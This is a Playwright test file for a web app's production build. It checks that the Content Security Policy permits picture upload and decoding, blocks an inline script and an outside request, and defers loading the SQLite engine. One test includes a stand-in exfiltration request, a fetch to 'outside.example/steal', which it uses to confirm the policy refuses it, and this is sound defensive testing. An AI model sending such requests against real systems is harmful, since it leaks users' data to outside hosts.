/**
 * A production build with the object store and the picture hosts set, as a real deployment sets
 * them (here loopback names of the API double, another origin than its API host): under the
 * built page's content policy the app uploads a picture, saves one and decodes a cover, and the
 * browser reports no policy violation; the same policy, which the entry's first line sets, refuses an
 * inline script and a request to a host it does not name. And in the world `npm start` serves, the
 * launch ad's store waits until the start's first screen is over.
 */
import { existsSync, mkdirSync, readFileSync, statSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { extname, join, normalize, sep } from 'node:path';
import { build } from 'vite';
import { expect, shot, test } from './harness/app';
import { fixtureControl, received } from './harness/double';
import { addModuleToPage } from './harness/in_page';
import { adStored } from './harness/launch_ad';
import { doubleSettings } from '../tools/api_double/build_settings';

const apiPort = Number(process.env.API_DOUBLE_PORT || 8787);
/** The double under another name: the object store and its public host. */
const STORE = `http://localhost:${apiPort}/__oss`;

const STORE_SETTINGS: Record<string, string> = {
  VITE_OSS_IMAGE_ENDPOINT: `${STORE}/lanqi-image`,
  VITE_OSS_IMAGE_HOST: `${STORE}/lanqi-image`,
  VITE_OSS_IMAGE_BUCKET: 'lanqi-image',
  VITE_OSS_VIDEO_ENDPOINT: `${STORE}/lanqi-video`,
  VITE_OSS_VIDEO_HOST: `${STORE}/lanqi-video`,
  VITE_OSS_VIDEO_BUCKET: 'lanqi-video',
  VITE_OSS_ACCESS_KEY_ID: 'LTAI-double-key-id',
  // A real build has no sandbox cashier.
  VITE_ALIPAY_SANDBOX_NOTIFY_URL: '',
};

const root = join(import.meta.dirname, '..');
const outDir = join(root, `node_modules/.cache/lanqi-e2e/production-${apiPort}`);
let built: Promise<unknown> | null = null;

function buildOnce(): Promise<unknown> {
  built ??= (async () => {
    mkdirSync(outDir, { recursive: true });
    Object.assign(process.env, doubleSettings(apiPort), STORE_SETTINGS);
    await build({ root, mode: 'production', logLevel: 'warn', build: { outDir, emptyOutDir: true } });
  })();
  return built;
}

const TYPES: Record<string, string> = {
  '.html': 'text/html; charset=utf-8',
  '.js': 'text/javascript',
  '.css': 'text/css',
  '.png': 'image/png',
  '.webp': 'image/webp',
  '.svg': 'image/svg+xml',
  '.json': 'application/json',
  '.wasm': 'application/wasm',
  '.mp3': 'audio/mpeg',
};

/**
 * Serves the built files on a port the system picks (so no other run can hold it); any other
 * path is the app's page.
 */
async function serveBuild(): Promise<{ origin: string; close: () => void }> {
  const server = createServer((req, res) => {
    const path = normalize(decodeURIComponent(new URL(req.url ?? '/', 'http://x').pathname));
    let file = join(outDir, path);
    if (!file.startsWith(outDir + sep) || !existsSync(file) || !statSync(file).isFile())
      file = join(outDir, 'index.html');
    res.writeHead(200, { 'Content-Type': TYPES[extname(file)] ?? 'application/octet-stream' });
    res.end(readFileSync(file));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { origin: `http://127.0.0.1:${port}`, close: () => server.close() };
}

let app: { origin: string; close: () => void } | null = null;
test.afterAll(() => app?.close());

interface Probe {
  upload(png: number[]): Promise<string | null>;
  save(url: string): Promise<number>;
  decode(url: string): Promise<number>;
}

test('uploads, saves and decodes pictures under the built page policy without a violation', async ({
  page,
}) => {
  test.setTimeout(120_000);
  await buildOnce();
  await page.addInitScript(() => {
    // A user who agreed to the privacy terms at an earlier launch.
    localStorage.setItem('CapacitorStorage.KfristLaunchKey', 'false');
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  const consoleLines: string[] = [];
  page.on('console', (m) => consoleLines.push(m.text()));
  app ??= await serveBuild();
  await page.goto(`${app.origin}/`);
  await expect(page.getByTestId('bottom-bar')).toBeVisible({ timeout: 15_000 });
  expect(
    await page.evaluate(() =>
      document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
    ),
  ).toMatch(new RegExp(`connect-src [^;]*http://localhost:${apiPort}`));
  await addModuleToPage(page, 'e2e/harness/store_probe.ts', STORE_SETTINGS);

  const png = [...readFileSync(join(root, 'tools/api_double/media/goods_1.png'))];
  const url = await page.evaluate(
    (bytes) => (window as unknown as { __storeProbe: Probe }).__storeProbe.upload(bytes),
    png,
  );
  expect(url).toMatch(
    new RegExp(`^${STORE}/lanqi-image/manage-img/\\d{4}/\\d+/\\d+/\\d+[1-9a-zA-Z]{9}\\.png$`),
  );
  const saved = await page.evaluate(
    (u) => (window as unknown as { __storeProbe: Probe }).__storeProbe.save(u),
    url!,
  );
  expect(saved).toBe(png.length);
  const width = await page.evaluate(
    (u) => (window as unknown as { __storeProbe: Probe }).__storeProbe.decode(u),
    url!,
  );
  expect(width).toBe(120);

  const violations = await page.evaluate(
    () => (window as unknown as { __violations: string[] }).__violations,
  );
  expect(violations).toEqual([]);
  expect(consoleLines.filter((l) => /Content Security Policy/i.test(l))).toEqual([]);
});

test("the built page's policy refuses an inline script and a request to a host it does not name", async ({
  page,
}) => {
  test.setTimeout(120_000);
  await buildOnce();
  await page.addInitScript(() => {
    localStorage.setItem('CapacitorStorage.KfristLaunchKey', 'false');
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
  });
  app ??= await serveBuild();
  await page.goto(`${app.origin}/`);
  await expect(page.getByTestId('bottom-bar')).toBeVisible({ timeout: 15_000 });

  // The page's own files are asked for before the policy is set (the built page names no other);
  // the entry's first line puts it at the top of the head.
  const html = readFileSync(join(outDir, 'index.html'), 'utf8');
  expect(html).not.toContain('Content-Security-Policy');
  expect([...html.matchAll(/(?:src|href)="([^"]+)"/g)].map((m) => m[1])).toEqual(
    expect.arrayContaining([expect.stringMatching(/^\/assets\/index-.+\.js$/)]),
  );
  for (const [, address] of html.matchAll(/(?:src|href)="([^"]+)"/g))
    expect(address).toMatch(/^(\/assets\/|data:,$)/);
  expect(await page.evaluate(() => document.head.firstElementChild?.getAttribute('http-equiv'))).toBe(
    'Content-Security-Policy',
  );

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __inlineRan?: boolean };
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.body.append(script);
    let fetched: string;
    try {
      await fetch('https://outside.example/steal');
      fetched = 'sent';
    } catch {
      fetched = 'refused';
    }
    return { inlineRan: w.__inlineRan === true, fetched };
  });
  expect(outcome).toEqual({ inlineRan: false, fetched: 'refused' });
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations))
    .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
});

test("with the showcase's answers, no SQLite file before the tab bar on the first launch, and the ad on the next", async ({
  page,
}) => {
  test.setTimeout(120_000);
  await buildOnce();
  await fixtureControl('showcase', { on: true });
  await page.addInitScript(() => {
    // Agreed at an earlier launch, nothing else stored: the consented first launch.
    localStorage.setItem('CapacitorStorage.KfristLaunchKey', 'false');
    // The bar's first frame with a size, in the page's own clock.
    const look = () => {
      const bar = document.querySelector('[data-testid="bottom-bar"]');
      if (bar && bar.getBoundingClientRect().height > 0)
        (window as unknown as { __barAt: number }).__barAt = performance.now();
      else requestAnimationFrame(look);
    };
    requestAnimationFrame(look);
  });
  app ??= await serveBuild();
  await page.goto(`${app.origin}/`);
  await expect(page.getByTestId('bottom-bar')).toBeVisible({ timeout: 15_000 });
  await expect(page.getByTestId('box-draw-home')).toBeVisible();
  await expect.poll(async () => (await received()).some((r) => r.path === '/boot/queryLastInfo')).toBe(true);
  await expect.poll(() => adStored(page, 'advData_key'), { timeout: 30_000 }).toBe(true);
  const { barAt, sqlite } = await page.evaluate(() => ({
    barAt: (window as unknown as { __barAt: number }).__barAt,
    sqlite: performance
      .getEntriesByType('resource')
      .filter((e) => /\/assets\/(sqlite-[^/]*\.js|sql-wasm-[^/]*\.wasm)$/.test(new URL(e.name).pathname))
      .map((e) => e.startTime),
  }));
  // The engine came for the ad's write, after the start's first screen.
  expect(sqlite).toHaveLength(2);
  for (const at of sqlite) expect(at).toBeGreaterThan(barAt);

  await page.reload();
  const ad = page.getByTestId('launch-adv-page');
  await expect(ad.getByRole('button', { name: /^跳过 \ds$/ })).toBeVisible({ timeout: 15_000 });
  await expect
    .poll(() =>
      ad
        .locator('img')
        .first()
        .evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth),
    )
    .toBeGreaterThan(0);
  await shot(page, 'launch_ad_next_launch');
});
